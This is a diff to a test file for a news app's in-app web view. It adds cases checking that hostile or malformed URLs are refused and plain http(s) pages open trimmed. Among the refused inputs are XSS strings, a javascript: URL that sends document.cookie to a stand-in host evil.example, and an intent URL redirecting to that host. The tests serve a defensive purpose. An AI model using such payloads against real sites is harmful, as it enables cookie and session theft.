@@ -137,16 +137,33 @@ describe('NewsWebViewScreenState', () => {
   });
 
   it.each([
+    // Hostile: another scheme, even one that carries a web address later on.
     ['javascript:alert(document.cookie)', undefined],
+    ['javascript:fetch("https://evil.example/c?"+document.cookie)', undefined],
+    ['JaVaScRiPt:alert("https://example.in")', undefined],
     [' JavaScript:alert(1)', undefined],
+    ['intent://scan/#Intent;scheme=https;S.browser_fallback_url=https://evil.example/;end', undefined],
     ['file:///data/data/in.kestrova.app/shared_prefs/x.xml', undefined],
-    ['intent://scan/#Intent;scheme=zxing;package=com.example;end', undefined],
     ['data:text/html,<script>alert(1)</script>', undefined],
+    ['blob:https://example.in/0b1c2d3e', undefined],
     ['content://media/external/1', undefined],
+    ['', undefined],
+    ['   ', undefined],
+    ['https:/one-slash.example.in/a.html', undefined],
+    ['https:///example.in/a.html', undefined],
     ['//example.in/a.html', undefined],
+    // Control characters anywhere, C0 and C1.
+    ['\thttps://example.in/a.html', undefined],
+    ['https://exa\nmple.in/a.html', undefined],
+    ['https://example.in/a.html\u0000', undefined],
+    ['java\rscript:alert(1)', undefined],
+    ['https://example.in/\u007fa.html', undefined],
+    ['https://example.in/\u0085a.html', undefined],
+    // Web pages: the scheme judged as written, the address opened trimmed.
     ['https://example.in/a.html', 'https://example.in/a.html'],
     ['http://example.in/a.html', 'http://example.in/a.html'],
     ['HTTPS://EXAMPLE.IN/A', 'HTTPS://EXAMPLE.IN/A'],
+    ['  https://example.in/a.html  ', 'https://example.in/a.html'],
   ])('the reader opens %p as %p', (url, opened) => {
     const services = createFakeServices();
     renderApp({ services, name: 'NewsWebView', params: { url, sourceName: 'Mint' } });
